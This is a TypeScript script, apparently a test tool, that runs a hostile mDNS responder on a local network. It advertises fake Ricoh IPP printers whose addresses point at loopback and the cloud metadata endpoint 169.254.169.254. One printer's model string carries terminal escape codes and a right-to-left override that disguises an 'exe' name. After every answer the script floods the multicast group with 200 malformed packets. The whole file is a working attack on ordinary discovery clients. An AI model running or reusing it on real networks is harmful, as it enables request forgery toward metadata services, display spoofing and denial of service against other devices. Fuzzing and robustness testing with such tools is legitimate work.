// An mDNS responder that announces Ricoh printers at addresses no copier has, and floods the
// group with packets whose record counts their length cannot hold:
//   node --import tsx hostile-mdns.ts ADDRESS
// "Loop" points at 127.0.0.1, "Metadata" at 169.254.169.254, "Lobby" at ADDRESS itself with a
// TXT model full of control characters. Every answer is followed by 200 bogus packets.
import dgram from 'node:dgram';
import { createRequire } from 'node:module';

interface Record {
  readonly name: string;
  readonly type: string;
  readonly ttl?: number;
  readonly data: unknown;
}
interface Mdns {
  on(
    event: 'query',
    listener: (query: { questions: { name: string; type: string }[] }) => void,
  ): void;
  on(event: 'ready', listener: () => void): void;
  respond(response: { answers: Record[]; additionals: Record[] }): void;
}
const makeMdns = createRequire(import.meta.url)('multicast-dns') as (options: object) => Mdns;

const [address = ''] = process.argv.slice(2);
const TYPE = '_ipp._tcp.local';
const INSTANCES: readonly { instance: string; host: string; ip: string; ty: string }[] = [
  { instance: 'Loop', host: 'loop.local', ip: '127.0.0.1', ty: 'RICOH IM C3000' },
  { instance: 'Metadata', host: 'metadata.local', ip: '169.254.169.254', ty: 'RICOH IM C3000' },
  {
    instance: 'Lobby',
    host: 'lobby.local',
    ip: address,
    ty: '\u001b[31mRICOH IM C3000\u0007\u202Efdp.exe',
  },
];
// 0, 65535, 65535 and 65535 records in 53 bytes.
const BOGUS = Buffer.from(
  '000000000000ffffffffffff05000000000000000c0000000000000000050000000000000500000000000000100000000000000069',
  'hex',
);

const mdns = makeMdns({ interface: address, bind: '0.0.0.0', reuseAddr: true, loopback: false });
const flood = dgram.createSocket({ type: 'udp4', reuseAddr: true });
flood.bind(0, address, () => {
  flood.setMulticastInterface(address);
});

let answered = 0;
mdns.on('query', (query) => {
  if (!query.questions.some((q) => q.name === TYPE && (q.type === 'PTR' || q.type === 'ANY'))) {
    return;
  }
  const full = (i: { instance: string }) => `${i.instance}.${TYPE}`;
  mdns.respond({
    answers: INSTANCES.map((i) => ({ name: TYPE, type: 'PTR', ttl: 120, data: full(i) })),
    additionals: INSTANCES.flatMap((i) => [
      { name: full(i), type: 'SRV', ttl: 120, data: { port: 631, target: i.host } },
      { name: full(i), type: 'TXT', ttl: 120, data: [`ty=${i.ty}`, 'rp=ipp/print'] },
      { name: i.host, type: 'A', ttl: 120, data: i.ip },
    ]),
  });
  answered += 1;
  for (let n = 0; n < 200; n++) flood.send(BOGUS, 5353, '224.0.0.251');
  process.stdout.write(`answered ${answered}\n`);
});
mdns.on('ready', () => {
  process.stdout.write('hostile mdns ready\n');
});
